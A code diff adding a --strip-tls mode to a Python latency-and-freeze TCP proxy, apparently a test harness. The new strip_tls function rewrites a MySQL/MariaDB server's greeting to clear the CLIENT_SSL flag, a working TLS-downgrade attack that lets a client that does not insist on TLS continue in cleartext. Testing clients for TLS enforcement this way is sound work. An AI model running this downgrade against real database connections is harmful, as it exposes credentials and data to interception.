@@ -5,6 +5,10 @@ Forwards each connection to --target, holding the bytes --delay-ms in each direc
 trip gets twice that). SIGUSR1 freezes it: connections stay open and new ones are accepted, but
 no byte goes either way. SIGUSR2 thaws it: what was held goes on, in order. SIGTERM ends it.
 Prints the port it listens on, and a newline, once it listens.
+
+With --strip-tls it plays the attacker in front of a MySQL/MariaDB server: it clears the TLS
+flag (CLIENT_SSL) in the server's greeting, so that a client that does not insist on TLS
+goes on in clear.
 """
 
 import argparse
@@ -14,6 +18,20 @@ import sys
 import time
 
 CHUNK = 64 * 1024
+CLIENT_SSL = 0x0800  # in the lower two bytes of the greeting's capability flags
+
+
+async def strip_tls(server_reader, client_writer):
+    """Passes on the server's greeting packet with its CLIENT_SSL flag cleared."""
+    header = await server_reader.readexactly(4)
+    payload = bytearray(await server_reader.readexactly(int.from_bytes(header[:3], "little")))
+    # protocol version (1), server version (NUL-terminated), thread id (4), scramble (8),
+    # filler (1), then the capability flags' lower two bytes.
+    at = payload.index(0, 1) + 1 + 4 + 8 + 1
+    flags = int.from_bytes(payload[at:at + 2], "little") & ~CLIENT_SSL
+    payload[at:at + 2] = flags.to_bytes(2, "little")
+    client_writer.write(header + bytes(payload))
+    await client_writer.drain()
 
 
 class Gate:
@@ -76,12 +94,14 @@ async def serve(args):
             client_writer.close()
             return
         try:
+            if args.strip_tls:
+                await strip_tls(server_reader, client_writer)
             await asyncio.gather(
                 pump(client_reader, server_writer, delay, gate),
                 pump(server_reader, client_writer, delay, gate),
             )
-        except asyncio.CancelledError:
-            pass  # the proxy is ending
+        except (asyncio.CancelledError, asyncio.IncompleteReadError, ConnectionError, OSError):
+            pass  # the proxy is ending, or a side hung up during the greeting
         finally:
             for w in (client_writer, server_writer):
                 w.close()
@@ -97,6 +117,8 @@ def main():
     parser.add_argument("--target", required=True, help="HOST:PORT to forward to")
     parser.add_argument("--delay-ms", type=int, default=0, help="delay in each direction")
     parser.add_argument("--listen-port", type=int, default=0, help="0: a free port")
+    parser.add_argument("--strip-tls", action="store_true",
+                        help="clear CLIENT_SSL in a MySQL server's greeting")
     asyncio.run(serve(parser.parse_args()))
     return 0
 
